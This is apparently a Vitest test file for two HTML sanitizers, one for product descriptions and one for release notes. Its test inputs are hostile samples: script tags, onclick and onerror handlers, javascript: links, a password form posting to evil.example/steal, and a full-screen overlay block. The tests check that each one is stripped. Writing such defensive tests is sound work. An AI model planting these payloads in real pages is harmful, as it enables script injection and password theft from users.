// @vitest-environment jsdom
// jsdom: DOMPurify needs a DOM that follows the standard (happy-dom stops its walk at the first removed node).
import { describe, expect, it } from 'vitest'
import { sanitizeGoodsDescription, sanitizeReleaseNotes } from './rich-text'

/**
 * Inline style of a block pinned over the whole viewport. Release notes lose it because `href` is
 * the one attribute they allow, whereas goods descriptions keep inline styles.
 */
const FULL_SCREEN = 'position:fixed;top:0;left:0;z-index:9999;width:100vw;height:100vh;background:#fff'

describe('sanitizeGoodsDescription', () => {
  // Pairs of input and exact output. A picture with a refused address stays as a bare `<img>`:
  // "/pictures/a.svg" passes the address pattern, but "//evil.test/a.png" fails on its second
  // slash, as it would load from another host. A forbidden link leaves its words ("Promo"), while
  // script and style elements go with their content.
  it.each([
    ['<p>Riz <b>rouge</b></p>', '<p>Riz <b>rouge</b></p>'],
    ['<p onclick="steal()">x</p><script>steal()</script>', '<p>x</p>'],
    [
      '<img src="/pictures/a.svg"><img src="javascript:alert(1)"><img src="//evil.test/a.png">',
      '<img src="/pictures/a.svg"><img><img>',
    ],
    ['<a href="https://evil.test">Promo</a><style>body{display:none}</style>', 'Promo'],
    // The merchant's styling stays; the page's box keeps it from reaching past the description.
    [
      '<p style="color: red; text-align: center">Piment</p>',
      '<p style="color: red; text-align: center">Piment</p>',
    ],
    ['   ', ''],
  ])('shows %j as %j', (html, shown) => {
    expect(sanitizeGoodsDescription(html)).toBe(shown)
  })
})

describe('sanitizeReleaseNotes', () => {
  // Each row opens with the case name that fills `%s`. Tags outside the allowed list are
  // unwrapped, not emptied, so a `div`, `form` or `button` leaves its inner text or allowed
  // markup. A link whose scheme is refused stays as `<a>` without `href`; an https one keeps
  // `href` but loses `target` and `class`.
  it.each([
    [
      'harmless markup stays',
      '<p><strong>Nouveau</strong> : <em>plus</em> <b>rapide</b><br><i>et</i> <u>sûr</u></p><ol><li>a</li></ol><ul><li>b</li></ul>',
      '<p><strong>Nouveau</strong> : <em>plus</em> <b>rapide</b><br><i>et</i> <u>sûr</u></p><ol><li>a</li></ol><ul><li>b</li></ul>',
    ],
    [
      'script, handlers, pictures, style sheets and other link schemes go',
      '<p><strong>Nouveau</strong></p><img src="x" onerror="alert(1)"><script>alert(2)</script>' +
        '<style>body{display:none}</style><a href="javascript:alert(3)">piège</a>' +
        '<a href="https://www.tavex.example/n" target="_top" class="van-overlay">site</a>',
      '<p><strong>Nouveau</strong></p><a>piège</a><a href="https://www.tavex.example/n">site</a>',
    ],
    [
      'a form asking for the pay password keeps only its words',
      '<form action="https://evil.example/steal"><input name="pin" type="password"><button>Confirmer</button></form>',
      'Confirmer',
    ],
    [
      'a full-screen block over the dialog loses its styling',
      `<div style="${FULL_SCREEN}" class="van-overlay" id="cover"><p>Mise à jour</p></div>`,
      '<p>Mise à jour</p>',
    ],
    ['blank notes show nothing', '  ', ''],
  ])('%s', (_case, html, shown) => {
    expect(sanitizeReleaseNotes(html)).toBe(shown)
  })
})
